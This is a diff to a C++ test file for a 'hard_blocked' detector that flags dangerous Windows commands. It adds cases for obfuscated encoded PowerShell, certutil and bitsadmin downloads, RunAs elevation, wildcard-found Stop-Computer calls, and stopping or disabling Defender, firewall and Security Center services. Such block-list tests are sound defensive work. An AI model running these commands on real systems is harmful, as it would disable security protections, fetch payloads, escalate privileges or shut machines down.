@@ -98,6 +98,7 @@ TEST(HardBlocked, FormsOfTheFiveKindsThatWindowsOffers) {
         {"powershell /enc SQBFAFgAIAAoAE4AZQB3AC0A", "/enc SQBFAFgAIAAoAE4AZQB3AC0A"},
         {"powershell \u2013enc SQBFAFgAIAAoAE4AZQB3AC0A", "\u2013enc SQBFAFgAIAAoAE4AZQB3AC0A"},
         {"pwsh -EncodedComm 'SQBFAFgAIAAoAE4AZQB3AC0A'", "-EncodedComm 'SQBFAFgAIAAoAE4AZQB3AC0A"},
+        {"powershell -enc ('SQBFAFgAIAAo' + 'AE4AZQB3AC0A')", "-enc ('SQBFAFgAIAAoAE4AZQB3AC0A"},
         {"certutil -urlcache -f http://example.com/a.txt a.txt", "certutil -urlcache"},
         {"bitsadmin /transfer j http://example.com/a C:\\a", "bitsadmin /transfer"},
         {"Start-BitsTransfer -Source http://example.com/a.exe -Destination C:\\tmp\\a.exe; "
@@ -113,6 +114,18 @@ TEST(HardBlocked, FormsOfTheFiveKindsThatWindowsOffers) {
          "Win32ShutdownTracker"},
         {"& (\"Stop-Computer\")", "Stop-Computer"},
         {"(New-Object -ComObject Shell.Application).ShutdownWindows()", "ShutdownWindows"},
+        // Elevation, the verb given with a colon, quoted or in parentheses.
+        {"Start-Process cmd -Verb:RunAs", "-Verb:RunAs"},
+        {"saps cmd -Verb 'RunAs'", "-Verb 'RunAs"},
+        {"Start-Process cmd -Verb (\"Run\" + 'As')", "-Verb (\"RunAs"},
+        // A command found by a pattern, or by its verb and noun.
+        {"& $(gcm Stop-Comp*) -Force", "& $(gcm Stop-Comp*"},
+        {"& (Get-Command 'Stop-Comp[u]ter')", "& (Get-Command 'Stop-Comp["},
+        {"& (gcm -Verb Stop -Noun Computer)", "& (gcm -Verb Stop -Noun"},
+        {"$c = Get-Command -Verb Stop -Noun Computer\n& $c",
+         "$c = Get-Command -Verb Stop -Noun Computer\n& $c"},
+        {"Get-Command Stop-Comp[u]ter | ForEach-Object { . $PSItem }",
+         "Get-Command Stop-Comp[u]ter | ForEach-Object { . $PSItem"},
     };
     for (const auto& c : cases) {
         EXPECT_EQ(hard_blocked(c.text), c.fragment) << c.text;
@@ -136,6 +149,24 @@ TEST(HardBlocked, ServiceWildcardsThatTakeInAProtectionService) {
          "Set-Service -Name:mps* -StartupType Disabled"},
         {"Stop-Service *", "Stop-Service *"},
         {"Stop-Service Win`Def*", "Stop-Service WinDef*"},
+        {"(Get-Service *defend*).Stop()", "(Get-Service *defend*).Stop()"},
+        {"gsv mps* | % { $_.Stop() }", "gsv mps* | % { $_.Stop() }"},
+        {"Get-Service | Stop-Service -Force", "Get-Service | Stop-Service -Force"},
+        // Services a variable was given earlier.
+        {"$x = Get-Service *defend*; $x | Stop-Service", "$x | Stop-Service"},
+        {"$s = gsv mps*\n$s.Stop()", "$s.Stop()"},
+        {"$all = Get-Service\n$all | Stop-Service -Force", "$all | Stop-Service -Force"},
+        // A name without a wildcard is the one service, by its name or its
+        // display name; net and sc take them as they are.
+        {"Stop-Service -DisplayName 'Windows Defender Firewall'",
+         "Stop-Service -DisplayName 'Windows Defender Firewall'"},
+        {"net stop \"Security Center\"", "net stop \"Security Center\""},
+        {"Stop-Service -DisplayName:'Security Center' -Force",
+         "Stop-Service -DisplayName:'Security Center' -Force"},
+        {"sc.exe \\\\localhost stop WinDefend", "sc.exe \\\\localhost stop WinDefend"},
+        {"Set-Service WinDefend -StartupType 4", "Set-Service WinDefend -StartupType 4"},
+        {"Set-Service -Name mpssvc -st:'3'", "Set-Service -Name mpssvc -st:'3"},
+        {"Set-Service -Name mpssvc -Status 1", "Set-Service -Name mpssvc -Status 1"},
         // Wildcards that leave the protection services alone.
         {"Stop-Service Spool*", std::nullopt},
         {"Stop-Service -Name 'wuau*'", std::nullopt},
@@ -143,6 +174,10 @@ TEST(HardBlocked, ServiceWildcardsThatTakeInAProtectionService) {
         {"Get-Service *defend*", std::nullopt},
         {"Get-Service *defend*; Stop-Service Spooler", std::nullopt},
         {"Stop-Service Spooler; Get-ChildItem *.log", std::nullopt},
+        {"net stop \"windows defender*\"", std::nullopt},
+        {"$x = Get-Service Spooler; $x | Stop-Service; $xs = 'a'", std::nullopt},
+        {"Set-Service WinDefend -StartupType 2", std::nullopt},
+        {"Get-ChildItem *.log | ForEach-Object { $timer.Stop() }", std::nullopt},
     };
     for (const auto& c : cases) {
         EXPECT_EQ(hard_blocked(c.text), c.fragment) << c.text;
